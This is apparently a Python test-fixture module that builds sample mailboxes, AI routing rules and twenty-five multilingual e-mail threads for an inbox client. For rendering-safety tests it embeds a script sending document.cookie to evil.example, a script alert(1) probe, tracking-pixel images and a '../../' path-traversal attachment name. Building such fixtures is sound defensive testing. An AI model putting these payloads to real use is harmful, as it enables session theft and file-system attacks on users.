"""The e-mail inbox: four mailboxes (one that sends, one inactive, one without an SMTP host, one never
tested), their AI rules, and twenty-five threads in Armenian, Russian and English. Bodies come as text, as HTML only (with
style, script and remote images that a client must never run or fetch), previews carry links,
some messages have attachments (one named with directories) and AI summaries, and several
threads hold the company's own outbound replies. Dated back from BASE_TIME, so every run gives
the same rows."""
from datetime import timedelta

from .common import BASE_TIME, canary, iso

# The one mailbox that can send; the others cannot (inactive; no SMTP host).
SENDING_ACCOUNT_ID = 1
INACTIVE_ACCOUNT_ID = 2
NO_SMTP_ACCOUNT_ID = 3
# Never tested yet; stored without TLS flags.
PENDING_ACCOUNT_ID = 4

# A thread whose id holds a "/" and a space, as some mail servers' ids do.
ODD_THREAD_ID = "legacy/thread 7"
# The thread the screenshots open: an AI summary, attachments and an outbound reply.
SHOWCASE_THREAD_ID = "<CAM-1001@mail.ararat-trade.example>"


def accounts():
    """Connected, inactive personal, failed (with the server's last error) and pending mailboxes;
    the pending one was stored before TLS flags existed and has no "imap_secure"."""
    return [
        {"id": SENDING_ACCOUNT_ID, "account_label": "Sales", "email_address": "sales@ararat-trade.example",
         "from_name": "Ararat Trade", "owner_type": "company", "owner_user_name": None,
         "imap_host": "imap.ararat-trade.example", "imap_port": 993, "imap_user": "sales@ararat-trade.example",
         "imap_mailbox": "INBOX", "imap_secure": True, "imap_password": "sales-imap-secret",
         "smtp_host": "smtp.ararat-trade.example", "smtp_port": 587, "smtp_user": "sales@ararat-trade.example",
         "smtp_secure": True, "smtp_password": "sales-smtp-secret",
         "ai_enabled": True, "ai_system_prompt": "Reply politely; never promise delivery dates.",
         "auto_create_lead": True, "is_active": True, "connection_status": "connected",
         "last_error_message": None, "created_at": iso(BASE_TIME - timedelta(days=200))},
        {"id": INACTIVE_ACCOUNT_ID, "account_label": "Support", "email_address": "support@ararat-trade.example",
         "from_name": "", "owner_type": "user", "owner_user_name": "Anna Hakobyan",
         "imap_host": "imap.ararat-trade.example", "imap_port": 993, "imap_user": "support@ararat-trade.example",
         "imap_mailbox": "", "imap_secure": True, "imap_password": "support-imap-secret",
         "smtp_host": "smtp.ararat-trade.example", "smtp_port": 587, "smtp_user": "support@ararat-trade.example",
         "smtp_secure": False, "smtp_password": "support-smtp-secret",
         "ai_enabled": False, "ai_system_prompt": None, "auto_create_lead": False,
         "is_active": False, "connection_status": "connected", "last_error_message": None,
         "created_at": iso(BASE_TIME - timedelta(days=150))},
        {"id": NO_SMTP_ACCOUNT_ID, "account_label": "", "email_address": "info@ararat-trade.example",
         "owner_type": "company", "imap_host": "imap.ararat-trade.example", "imap_port": 993,
         "imap_user": "info@ararat-trade.example", "imap_secure": True, "smtp_host": "", "smtp_port": None,
         "smtp_secure": True, "ai_enabled": False, "is_active": True, "connection_status": "error",
         "last_error_message": "SMTP: Authentication failed", "created_at": iso(BASE_TIME - timedelta(days=90))},
        {"id": PENDING_ACCOUNT_ID, "account_label": "Billing", "email_address": "billing@ararat-trade.example",
         "owner_type": "company", "imap_host": "mail.ararat-trade.example", "imap_port": 993,
         "imap_user": "billing@ararat-trade.example", "smtp_host": "", "smtp_port": 465,
         "ai_enabled": True, "ai_system_prompt": "", "is_active": True, "connection_status": "pending",
         "created_at": iso(BASE_TIME - timedelta(days=3))},
    ]


# What a connection test of a mailbox answers; every other mailbox connects on both sides.
TEST_RESULTS = {
    NO_SMTP_ACCOUNT_ID: {"imap": {"success": True, "message": "OK"},
                         "smtp": {"success": False, "message": "Authentication failed"}},
    INACTIVE_ACCOUNT_ID: {"imap": {"success": False, "message": "Account is inactive"},
                          "smtp": {"success": False, "message": "Account is inactive"}},
}


def rules():
    """AI rules of the mailboxes: one with a description, one switched off, one stored without
    "is_active" (the client shows it as off)."""
    return [
        {"id": 1, "email_account_id": SENDING_ACCOUNT_ID, "name": "Invoice → finance",
         "description": "Routes supplier invoices to the finance team",
         "instructions": "If the email mentions an invoice or a payment, create a support request for the "
                         "finance team and attach the sender.", "is_active": True},
        {"id": 2, "email_account_id": SENDING_ACCOUNT_ID, "name": "Բողոք → շտապ առաջադրանք",
         "description": None,
         "instructions": "Եթե հաճախորդը դժգոհում է, ստեղծել շտապ առաջադրանք վաճառքի ղեկավարի համար։",
         "is_active": True},
        {"id": 3, "email_account_id": SENDING_ACCOUNT_ID, "name": "Рассылки", "description": None,
         "instructions": "Если письмо — рассылка, добавить контакту тег «newsletter».", "is_active": False},
        {"id": 4, "email_account_id": PENDING_ACCOUNT_ID, "name": "Quote follow-up", "description": None,
         "instructions": "If a price is discussed, create a task named \"Send a quote\"."},
    ]


_HTML_ONLY = (
    "<html><head><style>p { color: red; } .x { background: url(https://tracker.example/bg.png) }</style>"
    "<script>document.location = 'https://evil.example/?c=' + document.cookie;</script></head>"
    "<body><p>Բարև Ձեզ,</p><p>Կցում եմ պայմանագրի նախագիծը &amp; գնացուցակը։<br>Խնդրում եմ դիտել մինչև ուրբաթ։</p>"
    "<img src=\"https://tracker.example/open.gif?id=42\" width=\"1\" height=\"1\">"
    "<p>Հարգանքով՝&nbsp;Արամ</p></body></html>")

_HTML_RU = (
    "<div style=\"font-family: Arial\"><p>Здравствуйте!</p><p>Подтверждаем заказ №1042 &lt;срочно&gt;."
    "<br/>Оплата по счёту.</p><script>alert(1)</script><img src=\"https://cdn.example/logo.png\"></div>")

# (subject, from name, from address, account, preview-ish first body, language)
_SUBJECTS = [
    ("Պայմանագրի նախագիծ", "Արամ Մկրտչյան", "aram.mkrtchyan@example.am"),
    ("Order #1042 confirmation", "Olivia Brown", "olivia.brown@example.com"),
    ("Заказ №1042 — подтверждение", "Ирина Соколова", "irina.sokolova@example.ru"),
    ("Գնացուցակ 2025", "Լիլիթ Հովհաննիսյան", "lilit.h@example.am"),
    ("Re: Delivery schedule", "Mark Wilson", "mark.wilson@example.com"),
    ("Вопрос по доставке", "Алексей Петров", "a.petrov@example.ru"),
    ("Հանդիպման հրավեր", "Գոհար Սարգսյան", "gohar.s@example.am"),
    ("Invoice INV-2025-031", "Accounts Payable", "ap@northwind.example"),
    ("Счёт на оплату", "Бухгалтерия", "buh@example.ru"),
    ("Նոր պատվեր", "Տիգրան Ավետիսյան", "tigran.avetisyan@example.am"),
    ("Partnership proposal", "Sophie Martin", "sophie.martin@example.fr"),
    ("Рекламация по партии", "Дмитрий Иванов", "d.ivanov@example.ru"),
    ("", "", "noreply@notifications.example"),
    ("Վճարման հաստատում", "Անի Գրիգորյան", "ani.grigoryan@example.am"),
    (canary("Catalogue request"), canary("James Taylor"), "james.taylor@example.co.uk"),
    ("Уточнение реквизитов", "Екатерина Смирнова", "e.smirnova@example.ru"),
    ("Ապրանքի վերադարձ", "Վարդան Պողոսյան", "vardan.p@example.am"),
    ("Newsletter: spring offers", "Marketing Digest", "digest@news.example"),
    ("Поставка оборудования", "Сергей Кузнецов", "s.kuznetsov@example.ru"),
    ("Առաքման ժամկետներ", "Մարինե Դավթյան", "marine.d@example.am"),
    ("Quote for 200 units", "Emma Davis", "emma.davis@example.com"),
    ("Встреча в среду", "Наталья Волкова", "n.volkova@example.ru"),
    ("Երաշխիքային սպասարկում", "Կարեն Հարությունյան", "karen.h@example.am"),
    ("Thank you!", "Liam Johnson", "liam.johnson@example.com"),
    ("Legacy import", "Old Mail System", "archive@legacy.example"),
]

_BODIES = [
    "Բարև Ձեզ,\n\nԿցված է պայմանագրի նախագիծը։ Խնդրում եմ ծանոթանալ https://docs.example/contract/77 հղումով։\n\nՀարգանքով՝ Արամ",
    "Hello,\n\nPlease confirm order #1042 [https://shop.example/orders/1042] and the delivery address.\n\nBest regards,\nOlivia",
    "Добрый день!\n\nПодтверждаем заказ №1042. Подробности: https://crm.example/o/1042\n\nС уважением, Ирина",
    "Ողջույն,\n\nԿարո՞ղ եք ուղարկել 2025 թվականի գնացուցակը։\n\nՇնորհակալություն",
    "Hi,\n\nThe trucks leave on Monday at 08:00.   See   https://maps.example/route/5 for the route.\n\nMark",
    "Здравствуйте,\n\nКогда будет доставка в Гюмри?\n\nАлексей",
    "Բարև,\n\nՀրավիրում ենք հանդիպման հինգշաբթի ժամը 15:00-ին։",
    "Dear customer,\n\nInvoice INV-2025-031 is attached. Payment is due within 14 days.",
    "Добрый день,\n\nВо вложении счёт на оплату.",
    "Ողջույն,\n\nՑանկանում եմ պատվիրել 40 հատ։",
    "Dear team,\n\nWe would like to discuss a partnership. [ https://partners.example/deck ] has our deck.",
    "Добрый день,\n\nВ партии от 12.02 обнаружен брак, фото во вложении.",
    "   ",
    "Վճարումը ստացվել է։ Շնորհակալություն։",
    "Hello,\n\nCould you send me your latest catalogue?\n\nJames",
    "Прошу уточнить реквизиты для оплаты.",
    "Ցանկանում եմ վերադարձնել ապրանքը։",
    "[https://news.example/spring] https://news.example/unsubscribe",
    "Добрый день,\n\nГотовы поставить оборудование в марте.",
    "Ե՞րբ կլինի առաքումը։",
    "Hi,\n\nWhat would 200 units cost, delivered to Yerevan?\n\nEmma",
    "Наталья подтверждает встречу в среду в 11:00.",
    "Սարքը չի աշխատում, խնդրում եմ օգնել։",
    "Thank you for the quick delivery!",
    "Imported from the old system.",
]

_SUMMARIES = {
    0: "Հաճախորդը ուղարկել է պայմանագրի նախագիծը և սպասում է պատասխանի մինչև ուրբաթ։",
    1: "The customer asks to confirm order #1042 and the delivery address.",
    2: "Клиент подтверждает заказ №1042, оплата по счёту.",
    7: "An invoice of 1,250,000 AMD is due within 14 days.",
    11: "Претензия по качеству партии от 12.02; клиент просит замену.",
    20: "A quote is requested for 200 units delivered to Yerevan.",
}

_ATTACHMENTS = {
    0: [{"filename": "contract-draft.pdf", "content_type": "application/pdf", "size": 48213},
        {"filename": "գնացուցակ.xlsx", "content_type": "application/vnd.ms-excel", "size": 12044}],
    7: [{"filename": "../../reports/2025/INV-2025-031.pdf", "content_type": "application/pdf", "size": 30211}],
    11: [{"filename": "defect-1.jpg", "content_type": "image/jpeg", "size": 220114},
         {"content_type": "image/jpeg", "size": 198003}],
    14: [{"filename": canary("catalogue") + ".pdf", "content_type": "application/pdf", "size": 81022}],
}


def _thread_id(index):
    if index == 0:
        return SHOWCASE_THREAD_ID
    if index == 24:
        return ODD_THREAD_ID
    return "<CAM-%d@mail.ararat-trade.example>" % (1001 + index)


def threads():
    """{"threads": [...], "messages": [...], "next_message_id"}: the threads with their messages,
    each message naming its thread; the list rows are derived from them."""
    account_of = [SENDING_ACCOUNT_ID, SENDING_ACCOUNT_ID, INACTIVE_ACCOUNT_ID, NO_SMTP_ACCOUNT_ID, SENDING_ACCOUNT_ID]
    threads, messages = [], []
    message_id = 5001
    for index, (subject, name, address) in enumerate(_SUBJECTS):
        thread_id = _thread_id(index)
        account_id = account_of[index % len(account_of)]
        start = BASE_TIME - timedelta(hours=index * 7 + 1)
        threads.append({"thread_id": thread_id, "email_account_id": account_id, "subject": subject,
                        "contact_id": None})

        def add(direction, from_name, from_address, to, body_text=None, body_html=None, at=None, read=True,
                **extra):
            nonlocal message_id
            row = {"id": message_id, "thread_id": thread_id, "message_id": "<m%d@mail.example>" % message_id,
                   "direction": direction, "from_name": from_name, "from_address": from_address,
                   "to_addresses": to, "body_text": body_text, "body_html": body_html, "ai_summary": None,
                   "attachments": [], "sent_at": iso(at), "is_read": read}
            row.update(extra)
            messages.append(row)
            message_id += 1
            return row

        our_address = next(a["email_address"] for a in accounts() if a["id"] == account_id)
        first = add("inbound", name, address, [our_address], body_text=_BODIES[index], at=start,
                    read=index % 3 != 0, ai_summary=_SUMMARIES.get(index),
                    attachments=list(_ATTACHMENTS.get(index, [])))
        if index == 0:
            # The HTML-only letter: its text body is empty, so the client shows the HTML made plain.
            first["body_text"] = ""
            first["body_html"] = _HTML_ONLY
        if index == 2:
            first["body_text"] = None
            first["body_html"] = _HTML_RU
        if index == 12:
            first["from_name"] = None
            first["from_address"] = ""
        if index == 21:
            # A thread the company opened: every message in it is outbound.
            first.update({"direction": "outbound", "from_name": "Anna Petrosyan", "from_address": our_address,
                          "to_addresses": [address], "is_read": True})
        if index == 24:
            # Stored as text holding JSON, as older imports did.
            first["to_addresses"] = '["archive@ararat-trade.example"]'
        if index in (0, 1, 4, 10, 14, 20):
            add("outbound", "Anna Petrosyan", our_address, [address],
                body_text="Շնորհակալություն, ստացանք։ Կպատասխանենք մինչև վաղը։" if index == 0 else
                "Thank you, we have received it and will answer by tomorrow.",
                at=start + timedelta(minutes=45))
        if index in (0, 4):
            add("inbound", name, address, [our_address],
                body_text="Շնորհակալություն արագ պատասխանի համար։" if index == 0 else "Great, thanks!",
                at=start + timedelta(minutes=90), read=False)
    return {"threads": threads, "messages": messages, "next_message_id": message_id}
